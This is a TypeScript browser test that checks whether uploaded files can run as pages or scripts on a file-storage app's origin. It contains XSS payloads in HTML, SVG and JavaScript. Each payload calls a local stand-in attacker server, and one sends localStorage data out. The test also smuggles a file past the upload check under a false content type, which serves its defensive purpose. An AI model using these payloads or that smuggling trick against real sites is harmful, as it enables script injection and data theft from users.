import { readFile } from 'node:fs/promises';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Browser } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { SignedUrl } from '../../app/src/domain/models/signed_url';
import { apiAs, launchBrowser, makeToneWav, newDevice, registerClient, startServer, waitUntil } from '../support';
import type { RunningServer } from '../support';

// Files a team member uploads are opened by other members' browsers straight from their signed address; a file
// that is really a page or a script must never run there, on the app's own origin.

let browser: Browser;
let server: RunningServer;
let collector: Server;
let collectorUrl = '';
const stolen: string[] = [];

beforeAll(async () => {
  browser = await launchBrowser();
  server = await startServer();
  // Stands for the attacker's server: a payload that ran would report here.
  collector = createServer((req, res) => {
    stolen.push(req.url ?? '');
    res.writeHead(204, { 'Access-Control-Allow-Origin': '*' }).end();
  });
  await new Promise<void>((resolve) => collector.listen(0, '127.0.0.1', resolve));
  collectorUrl = `http://127.0.0.1:${(collector.address() as AddressInfo).port}`;
});
afterAll(async () => {
  await new Promise((resolve) => collector.close(resolve));
});

const payloads = (): [string, string, string][] => [
  [
    'an HTML page',
    'text/html',
    `<!doctype html><script>window.ran=1;fetch('${collectorUrl}/html?'+encodeURIComponent(localStorage.length))</script>`,
  ],
  [
    'an SVG picture',
    'image/svg+xml',
    `<svg xmlns="http://www.w3.org/2000/svg"><script>window.ran=1;fetch('${collectorUrl}/svg')</script></svg>`,
  ],
  ['a script', 'application/javascript', `window.ran=1;fetch('${collectorUrl}/js')`],
];

describe('stored objects in a browser', () => {
  it('never runs an uploaded page, picture or script on the app origin', async () => {
    const uploader = await registerClient(server);
    const { page } = await newDevice(browser);
    for (const [name, type, payload] of payloads()) {
      // A page type gets no upload address at all; smuggled behind an image address it is served as an image.
      const refused = await apiAs(server, uploader, '/file/generate_private_upload_url', {
        file_name: `evil.${type.split('/')[1]}`,
        content_type: type,
      });
      expect([name, refused.status]).toEqual([name, 415]);
      const { json } = await apiAs(server, uploader, '/file/generate_private_upload_url', {
        file_name: 'evil.jpg',
        content_type: 'image/jpeg',
      });
      const upload = SignedUrl.fromJson(json);
      const put = await fetch(upload.signed_upload_url!, {
        method: 'PUT',
        headers: { 'Content-Type': type },
        body: payload,
      });
      expect(put.status).toBe(200);
      const read = SignedUrl.fromJson((await apiAs(server, uploader, upload.private_read_url!)).json);

      const answer = await page.goto(read.public_read_url!);
      expect(answer?.headers()['content-type']).toBe('image/jpeg');
      expect(answer?.headers()['x-content-type-options']).toBe('nosniff');
      expect(answer?.headers()['content-security-policy']).toMatch(/^sandbox; default-src 'none'/);
      expect(await page.evaluate(() => (window as { ran?: number }).ran)).toBeUndefined();
    }
    // A last request to the collector proves it listens; nothing else ever reached it.
    await fetch(`${collectorUrl}/probe`);
    expect(stolen).toEqual(['/probe']);
  });

  it('lets the app play a stored recording under its own policy', async () => {
    const uploader = await registerClient(server);
    const { json } = await apiAs(server, uploader, '/file/generate_private_upload_url', {
      file_name: 'sound.wav',
      content_type: 'audio/wav',
    });
    const upload = SignedUrl.fromJson(json);
    const bytes = await readFile(await makeToneWav({ seconds: 1 }));
    expect((await fetch(upload.signed_upload_url!, { method: 'PUT', body: bytes })).status).toBe(200);
    const read = SignedUrl.fromJson((await apiAs(server, uploader, upload.private_read_url!)).json);

    const { page } = await newDevice(browser);
    await page.goto(server.url);
    // A player on the app's page reads the recording's length: both policies let it load, and the harness saw
    // no violation.
    await page.evaluate((src) => {
      const audio = document.createElement('audio');
      audio.id = 'probe';
      audio.src = src;
      document.body.append(audio);
    }, read.public_read_url!);
    await waitUntil(
      async () => (await page.evaluate(() => document.querySelector<HTMLMediaElement>('#probe')?.duration ?? 0)) > 0,
    );
  });
});
